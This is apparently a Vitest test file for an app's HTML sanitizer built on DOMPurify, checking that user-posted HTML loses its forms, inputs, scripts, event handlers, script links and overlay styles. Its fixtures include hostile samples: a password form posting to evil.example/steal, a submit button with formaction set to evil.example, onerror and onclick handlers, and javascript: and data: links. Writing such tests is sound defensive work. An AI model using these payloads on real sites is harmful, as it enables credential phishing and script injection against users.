// @vitest-environment jsdom
// DOMPurify reads node names through the DOM's own prototypes, which happy-dom
// defines elsewhere: under it the cleaner keeps and drops the wrong elements.
import { describe, expect, it } from 'vitest'
import DOMPurify from 'dompurify'
import { plainText, safeHtml } from '@/common/utils/safeHtml'

/** The cleaned HTML as a document fragment, to ask what is left in it. */
function cleaned(html: string): HTMLTemplateElement['content'] {
  const template = document.createElement('template')
  template.innerHTML = safeHtml(html)
  return template.content
}

describe('safeHtml', () => {
  it.each([
    ['a form that posts elsewhere', '<form action="https://evil.example/steal" method="post"><p>请填写</p></form>', 'form'],
    ['a text input', '<p>密码 <input type="password" name="pw"></p>', 'input'],
    ['a submit button', '<button type="submit" formaction="https://evil.example">提交</button>', 'button'],
    ['a select with its options', '<select name="s"><optgroup label="g"><option>一</option></optgroup></select>', 'select, option, optgroup'],
    ['a text area', '<textarea name="t">留言</textarea>', 'textarea'],
    ['a field set with its output', '<fieldset><output>1</output></fieldset>', 'fieldset, output'],
    ['a data list', '<datalist id="d"><option value="a"></option></datalist>', 'datalist, option'],
  ])('drops %s', (_label, html, controls) => {
    expect(cleaned(html).querySelector(controls)).toBeNull()
  })

  it('keeps the words around the dropped controls', () => {
    expect(cleaned('<form><p>请<b>注意</b>入园时间</p><button>提交</button></form>').textContent).toBe('请注意入园时间提交')
  })

  it.each([
    ['a link out of the app', '<a href="https://example.com/notice">详情</a>'],
    ['a link that asked for the same window', '<a href="https://example.com" target="_self" rel="opener">详情</a>'],
    ['a link into the app', '<a href="/pages/home/index">首页</a>'],
    ['an image-map area', '<map name="m"><area href="https://example.com" alt="a"></map>'],
  ])('opens %s in a new window that gets no hold on the app', (_label, html) => {
    const link = cleaned(html).querySelector('[href]')
    expect(link?.getAttribute('target')).toBe('_blank')
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it.each([
    ['a link out of the app', '<a href="https://example.com/notice">详情</a>', 'https://example.com/notice', '_blank', 'noopener noreferrer'],
    ['a link into the app', '<a href="/pages/home/index" target="_self" rel="opener">首页</a>', null, null, null],
    ['a relative link', '<a href="./notice.html">须知</a>', null, null, null],
    ['an anchor in the page', '<a href="#rule" target="_blank" rel="opener">规则</a>', '#rule', null, null],
  ])('with web links only, keeps %s as it should', (_label, html, href, target, rel) => {
    const link = document.createElement('template')
    link.innerHTML = safeHtml(html, { webLinksOnly: true })
    const anchor = link.content.querySelector('a')
    expect([anchor?.getAttribute('href'), anchor?.getAttribute('target'), anchor?.getAttribute('rel')]).toEqual([href, target, rel])
    // the next call without the option is back to the app's rule
    expect(cleaned('<a href="/pages/home/index">首页</a>').querySelector('a')?.getAttribute('href')).toBe('/pages/home/index')
  })

  it('leaves an anchor without address as it is', () => {
    const anchor = cleaned('<a name="top">顶部</a>').querySelector('a')
    expect(anchor?.hasAttribute('target')).toBe(false)
  })

  it('still drops scripts, handlers and script links', () => {
    const fragment = cleaned('<p onclick="steal()">文</p><script>steal()</script><a href="javascript:steal()">点</a>')
    expect(fragment.querySelector('script')).toBeNull()
    expect(fragment.querySelector('p')?.hasAttribute('onclick')).toBe(false)
    expect(fragment.querySelector('a')?.getAttribute('href')).toBeNull()
  })

  it("leaves other users of the cleaner alone: its link rule is the app's own", () => {
    safeHtml('<a href="https://example.com">x</a>')
    expect(DOMPurify.sanitize('<a href="https://example.com">x</a>')).toBe('<a href="https://example.com">x</a>')
  })

  it('gives nothing for nothing', () => {
    expect(safeHtml(null)).toBe('')
    expect(safeHtml('')).toBe('')
  })
})

describe('plainText', () => {
  it('gives the visible words on one line, without the controls', () => {
    expect(plainText('<p>入园\n须知</p><form><input value="x"><p>请带证件</p></form>')).toBe('入园 须知请带证件')
  })
})

describe('the cleaner over hostile post HTML', () => {
  const clean = (html: string) => {
    const box = document.createElement('div')
    box.innerHTML = safeHtml(html)
    return box
  }

  it.each([
    ['a script', '<script>window.__x=1</script><p>文</p>', 'script'],
    ['an event handler', '<img src="x" onerror="window.__x=1">', '[onerror]'],
    ['an iframe', '<iframe src="https://example.com"></iframe>', 'iframe'],
    ['a style block', '<style>body{display:none}</style>', 'style'],
  ])('drops %s', (_name, html, selector) => {
    expect(clean(html).querySelector(selector)).toBeNull()
  })

  it.each([
    ['javascript:', '<a href="javascript:alert(1)">x</a>'],
    ['data:', '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>'],
    ['mailto:', '<a href="mailto:a@b.c">x</a>'],
  ])('drops a %s link, keeping its words', (_scheme, html) => {
    const link = clean(html).querySelector('a')
    expect(link?.hasAttribute('href')).toBe(false)
    expect(link?.textContent).toBe('x')
  })

  it('opens web links in a new window without opener, follows "#" anchors in place, and loads pictures lazily', () => {
    const box = clean('<a href="https://example.com/a">out</a><a href="#part2">in</a><img src="https://example.com/p.png">')
    const [out, inside] = [...box.querySelectorAll('a')]
    expect([out?.getAttribute('target'), out?.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer'])
    expect([inside?.getAttribute('href'), inside?.hasAttribute('target')]).toEqual(['#part2', false])
    expect(box.querySelector('img')?.getAttribute('loading')).toBe('lazy')
  })
})

describe('the inline styles server HTML keeps', () => {
  const styleOf = (html: string) => cleaned(html).querySelector('p')?.getAttribute('style') ?? null

  it.each([
    ['a text colour', 'color: #0000ff', 'color: rgb(0, 0, 255)'],
    ['a background colour', 'background-color: #00ff00', 'background-color: rgb(0, 255, 0)'],
    ['a named colour', 'color: red', 'color: red'],
    ['text alignment', 'text-align: center', 'text-align: center'],
    ["the indent's left margin", 'margin-left: 4em', 'margin-left: 4em'],
    ['bold', 'font-weight: bold', 'font-weight: bold'],
    ['italic', 'font-style: italic', 'font-style: italic'],
    ['underline', 'text-decoration: underline', 'text-decoration: underline'],
  ])('keeps %s', (_label, style, kept) => {
    expect(styleOf(`<p style="${style}">文</p>`)).toBe(kept)
  })

  it.each([
    ['a fixed position', 'position: fixed'],
    ['a size over the screen', 'width: 100vw; height: 100vh'],
    ['an offset', 'top: 0; left: 0; inset: 0'],
    ['a layer order', 'z-index: 99999'],
    ['a transform', 'transform: scale(40)'],
    ['a background picture', 'background: url(https://evil.example/p.png)'],
    ['a colour from a variable', 'color: var(--van-primary-color)'],
    ['a negative margin', 'margin-left: -200px'],
    ['a computed margin', 'margin-left: calc(100vw - 10px)'],
    ['an unknown alignment', 'text-align: -webkit-center'],
    ['a broken declaration', 'color'],
  ])('drops %s', (_label, style) => {
    expect(styleOf(`<p style="${style}">文</p>`)).toBeNull()
  })

  it('keeps the allowed declarations of a style that mixes both, dropping their priority', () => {
    expect(styleOf('<p style="position:fixed;inset:0;z-index:9;color:#ff0000 !important;text-align:right">文</p>')).toBe(
      'color: rgb(255, 0, 0); text-align: right',
    )
  })

  it("drops classes, so a post cannot borrow the app's own overlays", () => {
    expect(cleaned('<div class="van-overlay van-popup">遮罩</div>').querySelector('div')?.hasAttribute('class')).toBe(false)
  })
})
